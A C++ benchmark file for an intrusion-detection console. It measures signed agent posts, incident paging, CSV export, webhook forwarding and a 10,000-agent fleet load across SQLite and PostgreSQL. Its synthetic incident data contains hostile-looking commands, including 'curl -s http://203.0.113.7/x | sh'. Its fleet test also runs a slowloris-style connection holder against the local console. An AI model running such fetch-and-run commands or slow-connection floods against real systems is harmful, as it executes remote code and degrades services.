// The console on each of its stores (store:0 SQLite, store:1 PostgreSQL),
// side by side:
//  - BM_SignedPosts: incident posts per second from 50 agents at once on
//    loopback, each post signed with its agent's key and checked, as the
//    agents' uplink sends them (one connection per post);
//  - BM_IncidentPage: the time one page of the incidents table takes with
//    1,000,000 incidents stored: the newest page, a page at the oldest end
//    reached by its key (before=), and an agent's oldest page;
//  - BM_OperatorView: with the same 1,000,000 incidents, all within the last
//    14 days, 1 in 100 acknowledged: the overview, the newest page of new
//    incidents, and one agent's acknowledged ones;
//  - BM_ExportCsv: all 1,000,000 as CSV, with the growth of the process's
//    peak resident memory over the export.
//  - BM_AlertForwarding: incidents per second the webhook forwarder sends
//    from a backlog of 20,000 to a receiver on loopback that checks each
//    body's signature, against the agents' intake rate.
// PostgreSQL runs as a throwaway server (tests/console/pg_server.sh) with
// fsync off; SQLite in WAL mode with synchronous=NORMAL does not sync each
// commit either.
#include <benchmark/benchmark.h>
#include <arpa/inet.h>
#include <httplib.h>
#include <netinet/in.h>
#include <netinet/tcp.h>
#include <signal.h>
#include <stdlib.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <fstream>

#include <atomic>
#include <chrono>
#include <cstdio>
#include <ctime>
#include <filesystem>
#include <map>
#include <nlohmann/json.hpp>
#include <string>
#include <thread>
#include <vector>

#include "common/hmac.h"
#include "console/alerts.h"
#include "console/operators.h"
#include "console/server.h"
#include "console/sql.h"
#include "console/store.h"
#include "console/tally.h"

namespace {

using wardix::StoreKind;

constexpr int kAgents = 50;
constexpr int kPostsPerAgent = 40;
constexpr std::int64_t kStoredIncidents = 1000000;
const std::string kPassword = "bench password 1234";

[[noreturn]] void Die(const std::string& what) {
  std::fprintf(stderr, "console_bench: %s\n", what.c_str());
  std::exit(1);
}

std::string Quote(const std::string& s) { return "'" + s + "'"; }

// The PostgreSQL server of this run, started on first use.
struct PgRun {
  std::string dir;
  int databases = 0;
};
PgRun& Pg() {
  static PgRun pg;
  return pg;
}

void StopPg() {
  if (Pg().dir.empty()) return;
  std::string cmd = Quote(WARDIX_PG_SERVER_SCRIPT) + " stop " + Quote(Pg().dir);
  if (std::system(cmd.c_str()) != 0) std::fprintf(stderr, "could not stop PostgreSQL in %s\n", Pg().dir.c_str());
  Pg().dir.clear();
}

std::string FreshPgDatabase() {
  PgRun& pg = Pg();
  if (pg.dir.empty()) {
    pg.dir = "/tmp/wardix-bench-pg-" + std::to_string(::getpid());
    std::string cmd = Quote(WARDIX_PG_SERVER_SCRIPT) + " start " + Quote(pg.dir);
    if (std::system(cmd.c_str()) != 0) Die("cannot start PostgreSQL: " + cmd);
  }
  auto admin = wardix::ConnectStore({StoreKind::Postgres, "", "host=" + pg.dir + " dbname=postgres user=postgres"});
  if (!admin.ok()) Die(admin.error);
  const std::string name = "bench_" + std::to_string(++pg.databases);
  const std::string sql = "CREATE DATABASE " + name;
  if (auto r = wardix::Run(admin.value.get(), {sql.c_str()}, {}); !r.ok()) Die(r.error);
  return "host=" + pg.dir + " dbname=" + name + " user=postgres";
}

std::string ScratchDir() {
  std::string t = (std::filesystem::temp_directory_path() / "console_bench_XXXXXX").string();
  if (::mkdtemp(t.data()) == nullptr) Die("mkdtemp");
  return t;
}

wardix::Settings FreshStore(StoreKind kind) {
  wardix::Settings s;
  s.port = 0;
  s.store = kind;
  if (kind == StoreKind::Sqlite) {
    s.db = ScratchDir() + "/console.db";
  } else {
    s.postgres = FreshPgDatabase();
  }
  return s;
}

std::unique_ptr<wardix::Console> Start(const wardix::Settings& s) {
  auto c = wardix::StartConsole(s);
  if (!c.ok()) Die(c.error);
  return std::move(c.value);
}

wardix::Db Store(const wardix::Settings& s) {
  auto db = wardix::ConnectStore(wardix::StoreOf(s));
  if (!db.ok()) Die(db.error);
  return std::move(db.value);
}

std::string AgentKey(int a) { return std::string(90, 'k') + std::to_string(1000000000 + a); }

// An incident as an agent's uplink posts it; pid and uuid differ per post,
// so no post is taken for a resent one.
std::string IncidentBody(const std::string& agent, int seq) {
  nlohmann::ordered_json j;
  for (const auto& f : wardix::SchemaOf(wardix::RecordKind::Incident).fields) j[std::string(f)] = "";
  j["agent"] = agent;
  j["time"] = std::to_string(1700000000 + seq / 10);
  j["command"] = "/tmp/.cache/payload --connect 203.0.113.7";
  j["parcommand"] = "/bin/bash";
  j["pid"] = std::to_string(10000 + seq);
  j["parpid"] = "4242";
  j["username"] = "www-data";
  j["integrity"] = "unknown";
  j["name"] = "Command Execution";
  j["uuid"] = agent + "-" + std::to_string(seq) + "-" + std::to_string(std::rand());
  return j.dump() + "\n";
}

void BM_SignedPosts(benchmark::State& state) {
  const auto kind = static_cast<StoreKind>(state.range(0));
  const wardix::Settings settings = FreshStore(kind);
  auto console = Start(settings);
  {
    auto db = Store(settings);
    for (int a = 0; a < kAgents; ++a) {
      if (!wardix::EnrollAgent(db.get(), "agent" + std::to_string(a), "Debian 12", AgentKey(a), 1).ok()) Die("enrol");
    }
  }
  // Bodies and signatures made beforehand: the agents' own cost is not
  // the console's.
  std::vector<std::vector<std::pair<std::string, std::string>>> posts(kAgents);
  std::int64_t iteration = 0, failed = 0;
  for (auto _ : state) {
    state.PauseTiming();
    for (int a = 0; a < kAgents; ++a) {
      posts[a].clear();
      const std::string name = "agent" + std::to_string(a);
      for (int i = 0; i < kPostsPerAgent; ++i) {
        std::string body = IncidentBody(name, static_cast<int>(iteration * kPostsPerAgent + i));
        std::string sig = dorvane::HmacHex(AgentKey(a), body);
        posts[a].emplace_back(std::move(body), std::move(sig));
      }
    }
    ++iteration;
    state.ResumeTiming();
    std::atomic<std::int64_t> failures{0};
    std::vector<std::thread> agents;
    for (int a = 0; a < kAgents; ++a) {
      agents.emplace_back([&, a] {
        httplib::Client c("127.0.0.1", console->port);
        c.set_read_timeout(60, 0);
        for (const auto& [body, sig] : posts[a]) {
          auto r = c.Post("/sondas/insertinci", {{"Signature", sig}}, body, "application/json");
          if (!r || r->status != 201) ++failures;
        }
      });
    }
    for (auto& t : agents) t.join();
    failed += failures;
  }
  // A post without a 201 (a connection the listener's backlog dropped, say)
  // is one the agent sends again in a later cycle: counted apart, not as
  // accepted.
  const std::int64_t accepted = state.iterations() * kAgents * kPostsPerAgent - failed;
  state.SetItemsProcessed(accepted);
  state.counters["accepted_per_s"] = benchmark::Counter(static_cast<double>(accepted), benchmark::Counter::kIsRate);
  state.counters["not_accepted"] = static_cast<double>(failed);
  // Every accepted post took one row.
  auto db = Store(settings);
  auto n = wardix::Run(db.get(), {"SELECT count(*) FROM incidents"}, {});
  if (!n.ok() || wardix::FirstInt(n.value) != accepted) state.SkipWithError("stored rows do not match the posts");
}

// 1,000,000 incidents written straight into the store by the engine itself,
// spread over 50 agents, four titles and the last 14 days, each received 30 s
// after it happened: every one of them is in the overview's window.
void BulkLoad(wardix::StoreConn* db) {
  const wardix::Sql sql{
      "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < ?) "
      "INSERT INTO incidents(agent, time, command, parcommand, preload, audit, pid, parpid, username, "
      "preloadstring, modulestring, auditstring, binstring, integrity, modulepath, filetouched, dirfile, "
      "libloaded, name, uuid, received, digest, event_time, state) "
      "SELECT 'agent' || (i % 50), CAST(1700000000 + i AS TEXT), '/tmp/.cache/payload ' || i, '/bin/bash', "
      "'', '', CAST(i AS TEXT), '4242', 'www-data', '', '', '', '', 'unknown', '', '', '', '', "
      "CASE i % 4 WHEN 0 THEN 'Command Execution' WHEN 1 THEN 'Ptrace Attempt' "
      "WHEN 2 THEN 'Protected File Write' ELSE 'Kernel Module Load' END, "
      "'bulk-' || i, CAST(strftime('%s', 'now') AS INTEGER) - i % 1209600 + 30, 'bulk-' || i, "
      "CAST(strftime('%s', 'now') AS INTEGER) - i % 1209600, "
      "CASE WHEN i % 100 = 0 THEN 'acknowledged' ELSE 'new' END FROM n",
      "INSERT INTO incidents(agent, time, command, parcommand, preload, audit, pid, parpid, username, "
      "preloadstring, modulestring, auditstring, binstring, integrity, modulepath, filetouched, dirfile, "
      "libloaded, name, uuid, received, digest, event_time, state) "
      "SELECT convert_to('agent' || (i % 50), 'UTF8'), convert_to((1700000000 + i)::text, 'UTF8'), "
      "convert_to('/tmp/.cache/payload ' || i, 'UTF8'), '/bin/bash', '', '', convert_to(i::text, 'UTF8'), "
      "'4242', 'www-data', '', '', '', '', 'unknown', '', '', '', '', "
      "convert_to(CASE i % 4 WHEN 0 THEN 'Command Execution' WHEN 1 THEN 'Ptrace Attempt' "
      "WHEN 2 THEN 'Protected File Write' ELSE 'Kernel Module Load' END, 'UTF8'), "
      "convert_to('bulk-' || i, 'UTF8'), extract(epoch from now())::bigint - i % 1209600 + 30, 'bulk-' || i, "
      "extract(epoch from now())::bigint - i % 1209600, "
      "CASE WHEN i % 100 = 0 THEN 'acknowledged' ELSE 'new' END "
      "FROM generate_series(1, ?::bigint) AS i"};
  // In one PostgreSQL transaction every trigger run would update the same
  // few tally rows again and again, each time over every older version of
  // them; the bulk load counts once at the end instead. SQLite updates in
  // place and keeps its triggers on.
  const bool pg = db->kind == StoreKind::Postgres;
  if (pg) {
    if (auto off = wardix::Run(db, {"ALTER TABLE incidents DISABLE TRIGGER tally_incident"}, {}); !off.ok())
      Die(off.error);
  }
  auto r = wardix::Run(db, sql, {wardix::IntParam(kStoredIncidents)});
  if (!r.ok()) Die("bulk load: " + r.error);
  if (pg) {
    if (auto on = wardix::Run(db, {"ALTER TABLE incidents ENABLE TRIGGER tally_incident"}, {}); !on.ok())
      Die(on.error);
    if (auto t = wardix::RefillIncidentTallies(db); !t.ok()) Die(t.error);
  }
  if (db->kind == StoreKind::Postgres) {
    // As autovacuum would soon after: visibility map and statistics, so the
    // pages are not timed against its run.
    if (auto a = wardix::Run(db, {"VACUUM ANALYZE incidents"}, {}); !a.ok()) Die(a.error);
  } else if (auto a = wardix::Run(db, {"ANALYZE"}, {}); !a.ok()) {
    Die(a.error);
  }
}

struct Loaded {
  wardix::Settings settings;
  std::unique_ptr<wardix::Console> console;
  std::string cookie;
};

// One loaded console per store for every page benchmark.
Loaded& LoadedConsole(StoreKind kind) {
  static std::map<StoreKind, Loaded> loaded;
  auto it = loaded.find(kind);
  if (it != loaded.end()) return it->second;
  Loaded l;
  l.settings = FreshStore(kind);
  l.console = Start(l.settings);
  {
    auto db = Store(l.settings);
    const auto start = std::chrono::steady_clock::now();
    BulkLoad(db.get());
    std::fprintf(stderr, "%s: %lld incidents loaded in %.1f s\n", std::string(wardix::StoreKindName(kind)).c_str(),
                 static_cast<long long>(kStoredIncidents),
                 std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count());
    if (!wardix::AddOperator(db.get(), "bench", kPassword, std::time(nullptr)).ok()) Die("operator");
  }
  httplib::Client c("127.0.0.1", l.console->port);
  auto r = c.Post("/api/login", nlohmann::json{{"name", "bench"}, {"password", kPassword}}.dump(), "application/json");
  if (!r || r->status != 200) Die("login");
  std::string set = r->get_header_value("Set-Cookie");
  l.cookie = set.substr(0, set.find(';'));
  return loaded.emplace(kind, std::move(l)).first->second;
}

// page:0 newest, page:1 the oldest 50 by key, page:2 one agent's oldest 50.
void BM_IncidentPage(benchmark::State& state) {
  const auto kind = static_cast<StoreKind>(state.range(0));
  Loaded& l = LoadedConsole(kind);
  const char* paths[] = {"/api/incidents?limit=50", "/api/incidents?limit=50&before=51",
                         "/api/incidents?limit=50&agent=agent7&before=2600"};
  const std::string path = paths[state.range(1)];
  httplib::Client c("127.0.0.1", l.console->port);
  c.set_keep_alive(true);
  std::size_t rows = 0;
  for (auto _ : state) {
    auto r = c.Get(path.c_str(), {{"Cookie", l.cookie}});
    if (!r || r->status != 200) {
      state.SkipWithError("page failed");
      break;
    }
    rows = nlohmann::json::parse(r->body).at("rows").size();
  }
  if (rows != 50) state.SkipWithError("a page of 50 was expected");
}

// view:0 the overview, view:1 the newest 50 new incidents, view:2 one
// agent's acknowledged incidents (20 per agent among its 20,000).
void BM_OperatorView(benchmark::State& state) {
  const auto kind = static_cast<StoreKind>(state.range(0));
  Loaded& l = LoadedConsole(kind);
  const char* paths[] = {"/api/overview?tzoffset=3600", "/api/incidents?limit=50&state=new",
                         "/api/incidents?limit=50&state=acknowledged&agent=agent7"};
  const std::string path = paths[state.range(1)];
  httplib::Client c("127.0.0.1", l.console->port);
  c.set_keep_alive(true);
  for (auto _ : state) {
    auto r = c.Get(path.c_str(), {{"Cookie", l.cookie}});
    if (!r || r->status != 200) {
      state.SkipWithError("view failed");
      break;
    }
  }
}

// A size line of a process's status file, in KiB.
long ProcKb(pid_t pid, const char* key) {
  std::ifstream f("/proc/" + std::to_string(pid) + "/status");
  std::string line;
  while (std::getline(f, line)) {
    if (line.rfind(key, 0) == 0) return std::stol(line.substr(std::strlen(key)));
  }
  return -1;
}

// Starts the peak over from the present size, so the export's peak is not
// hidden under the bulk load's.
bool ResetPeakRss() {
  std::ofstream f("/proc/self/clear_refs");
  f << "5";
  f.flush();
  return static_cast<bool>(f);
}

void BM_ExportCsv(benchmark::State& state) {
  const auto kind = static_cast<StoreKind>(state.range(0));
  Loaded& l = LoadedConsole(kind);
  httplib::Client c("127.0.0.1", l.console->port);
  c.set_read_timeout(600, 0);
  std::size_t lines = 0, bytes = 0;
  if (!ResetPeakRss()) state.SkipWithError("cannot reset the peak resident size");
  const long before = ProcKb(::getpid(), "VmRSS:");
  for (auto _ : state) {
    lines = bytes = 0;
    // Counted as it arrives: the client holds no more than the server does.
    auto r = c.Get("/api/incidents/export?format=csv", {{"Cookie", l.cookie}}, [&](const char* data, std::size_t n) {
      bytes += n;
      for (std::size_t i = 0; i < n; ++i) lines += data[i] == '\n';
      return true;
    });
    if (!r || r->status != 200) {
      state.SkipWithError("export failed");
      break;
    }
  }
  state.counters["rows"] = static_cast<double>(lines) - 1;
  state.counters["MiB"] = static_cast<double>(bytes) / (1 << 20);
  // The console runs in this process: its peak is in this figure.
  state.counters["peak_rss_growth_MiB"] = static_cast<double>(ProcKb(::getpid(), "VmHWM:") - before) / 1024;
  if (lines != static_cast<std::size_t>(kStoredIncidents) + 1) state.SkipWithError("not every row was exported");
}

// ------------------------------------------------------------------ fleet

constexpr int kFleetAgents = 10000;
constexpr int kPollThreads = 16;
constexpr int kLoris = 200;
constexpr int kPostThreads = 32;
constexpr auto kPollPeriod = std::chrono::seconds(10);
constexpr auto kPollPhase = std::chrono::seconds(30);
constexpr auto kPostPhase = std::chrono::seconds(10);

using Clock = std::chrono::steady_clock;

int ConnectTo(int port) {
  int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_port = htons(static_cast<std::uint16_t>(port));
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  if (::connect(fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
    ::close(fd);
    return -1;
  }
  int one = 1;
  ::setsockopt(fd, IPPROTO_TCP, TCP_NODELAY, &one, sizeof one);
  return fd;
}

// One request and its answer on a kept-alive connection. False when the
// connection is gone (the caller reconnects).
bool Exchange(int fd, const std::string& request, int& status, std::string& body) {
  for (std::size_t off = 0; off < request.size();) {
    ssize_t n = ::send(fd, request.data() + off, request.size() - off, MSG_NOSIGNAL);
    if (n <= 0) return false;
    off += static_cast<std::size_t>(n);
  }
  std::string in;
  std::size_t headEnd = std::string::npos, length = 0;
  char buf[8192];
  for (;;) {
    if (headEnd == std::string::npos && (headEnd = in.find("\r\n\r\n")) != std::string::npos) {
      status = std::atoi(in.c_str() + 9);
      // Header names are case-insensitive; haproxy sends them in lower case.
      std::string head = in.substr(0, headEnd);
      std::transform(head.begin(), head.end(), head.begin(), [](unsigned char c) { return std::tolower(c); });
      auto cl = head.find("\r\ncontent-length:");
      length = cl != std::string::npos ? std::strtoul(head.c_str() + cl + 17, nullptr, 10) : 0;
    }
    if (headEnd != std::string::npos && in.size() >= headEnd + 4 + length) {
      body = in.substr(headEnd + 4, length);
      return true;
    }
    ssize_t n = ::recv(fd, buf, sizeof buf, 0);
    if (n <= 0) return false;
    in.append(buf, static_cast<std::size_t>(n));
  }
}

struct ConsoleProcess {
  pid_t pid = -1;
  ~ConsoleProcess() {
    if (pid > 0) {
      ::kill(pid, SIGTERM);
      ::waitpid(pid, nullptr, 0);
    }
  }
};


int FreePort() {
  int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ::bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a);
  socklen_t len = sizeof a;
  ::getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len);
  ::close(fd);
  return ntohs(a.sin_port);
}

double Percentile(std::vector<double>& v, double p) {
  if (v.empty()) return 0;
  std::sort(v.begin(), v.end());
  return v[std::min(v.size() - 1, static_cast<std::size_t>(p * static_cast<double>(v.size())))];
}

// A child running argv with its stderr in logPath (one log line per
// request, as in service), once it accepts connections on port.
void StartListening(ConsoleProcess& child, const std::vector<std::string>& argv, const std::string& logPath, int port) {
  child.pid = ::fork();
  if (child.pid == 0) {
    FILE* log = std::freopen(logPath.c_str(), "w", stderr);
    (void)log;
    std::vector<char*> args;
    for (const std::string& a : argv) args.push_back(const_cast<char*>(a.c_str()));
    args.push_back(nullptr);
    ::execv(args[0], args.data());
    ::_exit(127);
  }
  for (int i = 0;; ++i) {
    int fd = ConnectTo(port);
    if (fd >= 0) {
      ::close(fd);
      return;
    }
    if (i > 500) Die(argv[0] + " did not start: see " + logPath);
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
}

void Replace(std::string& s, const std::string& from, const std::string& to) {
  const auto at = s.find(from);
  if (at == std::string::npos) Die("the haproxy example no longer holds " + from);
  s.replace(at, from.size(), to);
}

// store:0 one console on SQLite, store:1 one on PostgreSQL, store:2 two
// consoles on one PostgreSQL behind haproxy with the shipped configuration.
void BM_Fleet(benchmark::State& state) {
  const bool twoInstances = state.range(0) == 2;
  const auto kind = state.range(0) == 0 ? StoreKind::Sqlite : StoreKind::Postgres;
  const wardix::Settings settings = FreshStore(kind);
  {
    // Creates the schema, as the console's own start would.
    auto opened = wardix::OpenStore(wardix::StoreOf(settings));
    if (!opened.ok()) Die(opened.error);
    auto& db = opened.value;
    for (int a = 0; a < kFleetAgents; ++a) {
      if (!wardix::EnrollAgent(db.get(), "agent" + std::to_string(a), "Debian 12", AgentKey(a), 1).ok()) Die("enrol");
    }
  }
  const std::string dir = ScratchDir();
  std::vector<int> consolePorts{FreePort()};
  if (twoInstances) consolePorts.push_back(FreePort());
  std::vector<ConsoleProcess> consoles(consolePorts.size());
  for (std::size_t i = 0; i < consolePorts.size(); ++i) {
    const std::string ini = dir + "/console" + std::to_string(i) + ".ini";
    {
      std::ofstream out(ini);
      out << "listen = 127.0.0.1\nport = " << consolePorts[i] << "\nstore = " << wardix::StoreKindName(kind) << "\n";
      if (kind == StoreKind::Sqlite) out << "db = " << settings.db << "\n";
      else out << "postgres = " << settings.postgres << "\n";
      out << "pin = bench-pin-12345\n";
      if (twoInstances) out << "trusted_proxies = 127.0.0.1\n";
    }
    StartListening(consoles[i], {WARDIX_CONSOLE_BIN, "serve", "--config", ini}, ini + ".log", consolePorts[i]);
  }
  int port = consolePorts[0];
  ConsoleProcess balancer;
  if (twoInstances) {
    if (::access("/usr/sbin/haproxy", X_OK) != 0) Die("haproxy is not installed (tools/setup.sh)");
    std::ifstream in(WARDIX_HAPROXY_EXAMPLE);
    std::string cfg((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    port = FreePort();
    Replace(cfg, "bind 0.0.0.0:8080", "bind 127.0.0.1:" + std::to_string(port));
    Replace(cfg, "10.0.0.11:8080", "127.0.0.1:" + std::to_string(consolePorts[0]));
    Replace(cfg, "10.0.0.12:8080", "127.0.0.1:" + std::to_string(consolePorts[1]));
    const std::string cfgPath = dir + "/haproxy.cfg";
    std::ofstream(cfgPath) << cfg;
    StartListening(balancer, {"/usr/sbin/haproxy", "-f", cfgPath, "-db"}, cfgPath + ".log", port);
    // Both servers marked up by their health checks before the load starts.
    std::this_thread::sleep_for(std::chrono::seconds(3));
  }

  std::atomic<bool> stop{false};
  std::atomic<int> lorisOpen{0};
  std::thread loris([&] {
    std::vector<int> fds(kLoris, -1);
    const std::string trickle = "GET /sondas/action/agent1 HTTP/1.1\r\nHost: c\r\nX-Slow: ";
    std::size_t step = 0;
    while (!stop) {
      int open = 0;
      for (int& fd : fds) {
        if (fd < 0) fd = ConnectTo(port);
        char c = step < trickle.size() ? trickle[step] : 'a';
        if (fd >= 0 && ::send(fd, &c, 1, MSG_NOSIGNAL) != 1) {
          ::close(fd);
          fd = -1;
        }
        open += fd >= 0;
      }
      lorisOpen = open;
      ++step;
      for (int t = 0; t < 10 && !stop; ++t) std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    for (int fd : fds) if (fd >= 0) ::close(fd);
  });
  std::this_thread::sleep_for(std::chrono::seconds(2));

  for (auto _ : state) {
    // Polls: agent a is due at a * period / agents into each period.
    std::vector<std::vector<double>> pollMs(kPollThreads);
    std::atomic<std::int64_t> polls{0}, badPolls{0};
    const auto t0 = Clock::now() + std::chrono::milliseconds(100);
    std::vector<std::thread> pollers;
    for (int t = 0; t < kPollThreads; ++t) {
      pollers.emplace_back([&, t] {
        int fd = ConnectTo(port);
        std::uint64_t nonce = 1000000 + static_cast<std::uint64_t>(t) * 100000000ull;
        for (std::int64_t k = t;; k += kPollThreads) {
          const int a = static_cast<int>(k % kFleetAgents);
          // In microseconds: in whole seconds the division would send each
          // second's thousand polls at once instead of one per millisecond.
          const auto due = t0 + std::chrono::duration_cast<std::chrono::microseconds>(kPollPeriod) * k / kFleetAgents;
          if (due - t0 >= kPollPhase) break;
          std::this_thread::sleep_until(due);
          const std::string n = std::to_string(++nonce);
          const std::string req = "GET /sondas/action/agent" + std::to_string(a) +
                                  " HTTP/1.1\r\nHost: console\r\nNonce: " + n + "\r\n\r\n";
          int status = 0;
          std::string body;
          bool ok = fd >= 0 && Exchange(fd, req, status, body);
          if (!ok) {
            if (fd >= 0) ::close(fd);
            fd = ConnectTo(port);
            ok = fd >= 0 && Exchange(fd, req, status, body);
          }
          const double ms = std::chrono::duration<double, std::milli>(Clock::now() - due).count();
          pollMs[t].push_back(ms);
          ++polls;
          std::string word;
          if (ok && status == 200) {
            auto answer = nlohmann::json::parse(body, nullptr, false);
            if (answer.is_object() && answer.contains("action") && answer["action"].is_string())
              word = answer["action"].get<std::string>();
          }
          if (word.rfind("Disarmed-", 0) != 0 || word.substr(9) != dorvane::HmacHex(AgentKey(a), n + "Disarmed")) {
            ++badPolls;
          }
        }
        if (fd >= 0) ::close(fd);
      });
    }
    for (auto& p : pollers) p.join();
    const double pollSeconds = std::chrono::duration<double>(Clock::now() - t0).count();
    state.counters["loris_open"] = lorisOpen.load();
    // Of two instances, the larger: each must fit its host on its own.
    long rssPolls = 0;
    for (const ConsoleProcess& c : consoles) rssPolls = std::max(rssPolls, ProcKb(c.pid, "VmRSS:"));

    // Posts, prepared beforehand.
    std::vector<std::vector<std::pair<std::string, std::string>>> posts(kPostThreads);
    for (int t = 0; t < kPostThreads; ++t) {
      const int a = t * (kFleetAgents / kPostThreads);
      const std::string name = "agent" + std::to_string(a);
      for (int i = 0; i < 4000; ++i) {
        nlohmann::ordered_json j;
        j["agent"] = name;
        j["time"] = std::to_string(1700000000 + i);
        j["command"] = "curl -s http://203.0.113.7/x | sh";
        j["parcommand"] = "/bin/bash";
        j["pid"] = std::to_string(20000 + i);
        j["parpid"] = "4242";
        j["username"] = "www-data";
        j["uuid"] = name + "-" + std::to_string(i);
        std::string body = j.dump() + "\n";
        std::string sig = dorvane::HmacHex(AgentKey(a), body);
        posts[t].emplace_back("POST /sondas/insertcommands HTTP/1.1\r\nHost: console\r\nContent-Type: "
                              "application/json\r\nSignature: " + sig + "\r\nContent-Length: " +
                                  std::to_string(body.size()) + "\r\n\r\n" + body,
                              std::string());
      }
    }
    std::vector<std::vector<double>> postMs(kPostThreads);
    std::atomic<std::int64_t> accepted{0}, refused{0};
    const auto p0 = Clock::now();
    std::vector<std::thread> posters;
    for (int t = 0; t < kPostThreads; ++t) {
      posters.emplace_back([&, t] {
        int fd = ConnectTo(port);
        for (const auto& [req, unused] : posts[t]) {
          if (Clock::now() - p0 >= kPostPhase) break;
          const auto s0 = Clock::now();
          int status = 0;
          std::string body;
          bool ok = fd >= 0 && Exchange(fd, req, status, body);
          if (!ok) {
            if (fd >= 0) ::close(fd);
            fd = ConnectTo(port);
          }
          postMs[t].push_back(std::chrono::duration<double, std::milli>(Clock::now() - s0).count());
          if (ok && status == 201 && body == "stored\n") ++accepted;
          else ++refused;
        }
        if (fd >= 0) ::close(fd);
      });
    }
    for (auto& p : posters) p.join();
    const double postSeconds = std::chrono::duration<double>(Clock::now() - p0).count();

    std::vector<double> allPolls, allPosts;
    for (auto& v : pollMs) allPolls.insert(allPolls.end(), v.begin(), v.end());
    for (auto& v : postMs) allPosts.insert(allPosts.end(), v.begin(), v.end());
    state.counters["agents"] = kFleetAgents;
    state.counters["polls_per_s"] = static_cast<double>(polls.load()) / pollSeconds;
    state.counters["poll_p50_ms"] = Percentile(allPolls, 0.50);
    state.counters["poll_p99_ms"] = Percentile(allPolls, 0.99);
    state.counters["bad_polls"] = static_cast<double>(badPolls.load());
    state.counters["posts_per_s"] = static_cast<double>(accepted.load()) / postSeconds;
    state.counters["post_p50_ms"] = Percentile(allPosts, 0.50);
    state.counters["post_p99_ms"] = Percentile(allPosts, 0.99);
    state.counters["posts_refused"] = static_cast<double>(refused.load());
    state.counters["rss_polls_MB"] = static_cast<double>(rssPolls) / 1024.0;
    long rssPeak = 0;
    for (const ConsoleProcess& c : consoles) rssPeak = std::max(rssPeak, ProcKb(c.pid, "VmHWM:"));
    state.counters["rss_peak_MB"] = static_cast<double>(rssPeak) / 1024.0;
    auto db = Store(settings);
    auto n = wardix::Run(db.get(), {"SELECT count(*) FROM commands"}, {});
    auto d = wardix::Run(db.get(), {"SELECT count(DISTINCT uuid) FROM commands"}, {});
    if (!n.ok() || !d.ok() || wardix::FirstInt(n.value) != accepted.load() ||
        wardix::FirstInt(d.value) != accepted.load()) {
      state.SkipWithError("stored rows do not match the accepted posts");
    }
  }
  stop = true;
  loris.join();
}


// The forwarder's drain rate: a backlog written straight into the store (the
// intake is measured above), then the webhook sink started on it.
void BM_AlertForwarding(benchmark::State& state) {
  constexpr int kBacklog = 20000;
  const StoreKind kind = state.range(0) ? StoreKind::Postgres : StoreKind::Sqlite;
  const std::string secret = "bench webhook secret 0123456789";
  for (auto _ : state) {
    state.PauseTiming();
    wardix::Settings s = FreshStore(kind);
    {
      auto db = wardix::OpenStore(wardix::StoreOf(s));
      if (!db.ok()) Die(db.error);
      if (auto r = wardix::Run(db.value.get(), {"INSERT INTO alert_cursors(sink, kind, last_id) VALUES('webhook', 'incident', 0)"}, {});
          !r.ok())
        Die(r.error);
      if (kind == StoreKind::Sqlite) wardix::RunScript(db.value.get(), "BEGIN", nullptr);
      const auto& fields = wardix::SchemaOf(wardix::RecordKind::Incident).fields;
      for (int i = 0; i < kBacklog; ++i) {
        auto j = nlohmann::json::parse(IncidentBody("agent-" + std::to_string(i % kAgents), i));
        std::vector<std::string> values;
        for (auto f : fields) values.push_back(j[std::string(f)].get<std::string>());
        if (auto r = wardix::InsertRecord(db.value.get(), wardix::RecordKind::Incident, values, std::time(nullptr));
            !r.ok())
          Die(r.error);
      }
      if (kind == StoreKind::Sqlite) wardix::RunScript(db.value.get(), "COMMIT", nullptr);
    }
    std::atomic<int> received{0}, badSignatures{0};
    httplib::Server hook;
    hook.Post("/hook", [&](const httplib::Request& req, httplib::Response& res) {
      if (req.get_header_value("X-Wardix-Signature") != "sha256=" + dorvane::HmacHex(secret, req.body)) {
        ++badSignatures;
        res.status = 401;
        return;
      }
      received += static_cast<int>(nlohmann::json::parse(req.body).size());
      res.status = 204;
    });
    const int port = hook.bind_to_any_port("127.0.0.1");
    std::thread server([&] { hook.listen_after_bind(); });
    while (!hook.is_running()) std::this_thread::sleep_for(std::chrono::milliseconds(1));
    wardix::AlertSettings a;
    a.webhookUrl = "http://127.0.0.1:" + std::to_string(port) + "/hook";
    a.webhookSecret = secret;
    a.poll = std::chrono::milliseconds(50);
    state.ResumeTiming();
    const auto start = std::chrono::steady_clock::now();
    auto forwarders = wardix::StartAlertForwarders(a, wardix::StoreOf(s));
    if (!forwarders.ok()) Die(forwarders.error);
    while (received.load() < kBacklog && std::chrono::steady_clock::now() - start < std::chrono::seconds(300)) {
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    const double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
    state.PauseTiming();
    forwarders.value.reset();
    hook.stop();
    server.join();
    if (received.load() != kBacklog || badSignatures.load() != 0) {
      state.SkipWithError("the receiver did not get every incident with a good signature");
    }
    state.counters["forwarded_per_s"] = kBacklog / seconds;
    state.ResumeTiming();
  }
}

BENCHMARK(BM_SignedPosts)->ArgName("store")->Arg(0)->Arg(1)->Iterations(3)->UseRealTime()->Unit(benchmark::kMillisecond);
BENCHMARK(BM_IncidentPage)
    ->ArgNames({"store", "page"})
    ->ArgsProduct({{0, 1}, {0, 1, 2}})
    ->UseRealTime()
    ->Unit(benchmark::kMillisecond);
BENCHMARK(BM_OperatorView)
    ->ArgNames({"store", "view"})
    ->ArgsProduct({{0, 1}, {0, 1, 2}})
    ->UseRealTime()
    ->Unit(benchmark::kMillisecond);
